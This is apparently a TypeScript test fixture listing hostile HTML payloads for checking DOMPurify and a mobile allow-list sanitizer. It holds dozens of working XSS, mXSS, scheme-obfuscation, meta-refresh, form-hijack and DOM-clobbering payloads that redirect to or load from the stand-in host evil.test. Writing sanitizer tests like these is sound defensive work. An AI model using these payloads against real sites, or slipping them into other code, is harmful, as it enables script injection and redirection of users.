/**
 * Hostile server HTML, one table for both renderers (the web's DOMPurify and the phones'
 * allow-list pass). `evil.test` stands for the attacker's site: no attribute of what is shown may
 * name it. `text` is customer text that must still be shown; `named` are globals the payload tries
 * to plant on `window` or `document`.
 */
export interface HostilePayload {
  name: string;
  html: string;
  text?: string;
  named?: string[];
}

export const HOSTILE_PAYLOADS: readonly HostilePayload[] = [
  // A tag rebuilt from the pieces a one-pass filter leaves.
  {
    name: 'a meta refresh split by a nested meta',
    html: '<p>Hola</p><me<meta>ta http-equiv="refresh" content="1;url=http://evil.test/x">',
    text: 'Hola',
  },
  {
    name: 'a base split by a nested base',
    html: '<ba<base>se href="https://evil.test/"><a href="x">Ver</a>',
    text: 'Ver',
  },
  { name: 'a nested script', html: '<scr<script>ipt>alert(1)</scr</script>ipt><p>Hola</p>', text: 'Hola' },
  { name: 'a meta refresh', html: '<META HTTP-EQUIV="Refresh" CONTENT="0;URL=https://evil.test">' },
  { name: 'an unclosed meta refresh', html: '<p>Hola</p><meta http-equiv=refresh content="0;url=https://evil.test"' },
  {
    name: 'a base moving the links',
    html: '<base href="https://evil.test/"><a href="oferta">Oferta</a>',
    text: 'Oferta',
  },
  // Image maps: an area navigates like a link.
  {
    name: 'an image map over a picture',
    html:
      '<img src="https://servicio.test/b.png" usemap="#m"><map name="m">' +
      '<area shape="rect" coords="0,0,999,999" href="https://evil.test/"></map>',
  },
  {
    name: 'areas with schemes the launcher refuses',
    html: '<map><area href="ftp://evil.test/"><area href="sms:+50760000000?body=evil.test"><area href="xmpp:a@evil.test"></map>',
  },
  // SVG and MathML, where the parser's rules change.
  { name: 'an SVG link to script', html: '<svg><a xlink:href="javascript:alert(1)"><text>evil.test</text></a></svg>' },
  {
    name: 'an SVG animation of a link',
    html: '<svg><a><animate attributeName="href" to="https://evil.test"/></a></svg>',
  },
  {
    name: 'a style inside SVG',
    html: '<svg><style><img src=x onerror="location=\'https://evil.test\'"></style></svg>',
  },
  {
    name: 'MathML mXSS through mglyph and style',
    html: '<math><mtext><table><mglyph><style><img src=x onerror="location=\'https://evil.test\'">',
  },
  {
    name: 'form and MathML mXSS',
    html: '<form><math><mtext></form><form><mglyph><style></math><img src onerror="location=\'https://evil.test\'">',
  },
  {
    name: 'noscript mXSS',
    html: '<noscript><p title="</noscript><img src=x onerror=\'location=&quot;https://evil.test&quot;\'>">',
  },
  { name: 'a comment closed early', html: '<!--><img src=x onerror="location=\'https://evil.test\'">-->' },
  { name: 'a comment closed with --!>', html: '<!-- --!><img src=x onerror="location=\'https://evil.test\'"> -->' },
  { name: 'a template', html: '<template><img src=x onerror="location=\'https://evil.test\'"></template>' },
  // Schemes written so a simple check misses them.
  {
    name: 'an entity inside javascript:',
    html: '<a href="jav&#x61;script:location=\'//evil.test\'">Ver</a>',
    text: 'Ver',
  },
  {
    name: 'javascript: fully entity-encoded',
    html: '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;location=\'//evil.test\'">Ver</a>',
  },
  { name: 'a tab inside javascript:', html: '<a href="java&Tab;script:location=\'//evil.test\'">Ver</a>' },
  { name: 'a newline inside javascript:', html: '<a href="java\nscript:location=\'//evil.test\'">Ver</a>' },
  {
    name: 'control characters before javascript:',
    html: '<a href="&#1;&#14; javascript:location=\'//evil.test\'">Ver</a>',
  },
  {
    name: 'a page written into a data: link',
    html: '<a href="data:text/html;base64,PHNjcmlwdD5ldmlsLnRlc3Q8L3NjcmlwdD4=">Ver</a>',
  },
  { name: 'a script picture', html: '<img src="jav&#x09;ascript:location=\'//evil.test\'" alt="Foto">' },
  { name: 'an SVG picture inline', html: '<img src="data:image/svg+xml,<svg onload=location=\'//evil.test\'>">' },
  // Attributes that end early or carry script.
  {
    name: 'a quote inside a title',
    html: '<p title="a&quot; onmouseover=&quot;alert(1)">Hola</p>',
    text: 'Hola',
  },
  { name: 'event attributes', html: '<p onclick="location=\'//evil.test\'" OnMouseOver="x">Hola</p>', text: 'Hola' },
  {
    name: 'a link with a target and a ping',
    html: '<a href="https://tienda.test/" target="_top" ping="https://evil.test/p">Tienda</a>',
    text: 'Tienda',
  },
  // Elements that load or navigate by themselves.
  {
    name: 'a frame',
    html: '<iframe src="https://evil.test/"></iframe><iframe srcdoc="<a href=//evil.test>x</a>"></iframe>',
  },
  { name: 'objects', html: '<object data="https://evil.test/x"></object><embed src="https://evil.test/y">' },
  {
    name: 'a form with a button',
    html: '<form action="https://evil.test/"><input type="image" src="x" formaction="https://evil.test/"><button formaction="https://evil.test/">Enviar</button></form>',
  },
  {
    name: 'a style sheet',
    html: '<link rel="stylesheet" href="https://evil.test/a.css"><style>@import "https://evil.test/b.css";</style>',
  },
  {
    name: 'media',
    html: '<video src="https://evil.test/v" autoplay></video><audio src="https://evil.test/a"></audio>',
  },
  // Named properties: an element becoming a global.
  {
    name: 'named properties',
    html:
      '<a id="serverHtmlClobber" href="https://tienda.test/">Tienda</a><img name="serverHtmlImage" src="https://servicio.test/b.png">' +
      '<form name="serverHtmlForm"></form><p id="cookie">Hola</p>',
    text: 'Tienda',
    named: ['serverHtmlClobber', 'serverHtmlImage', 'serverHtmlForm'],
  },
];
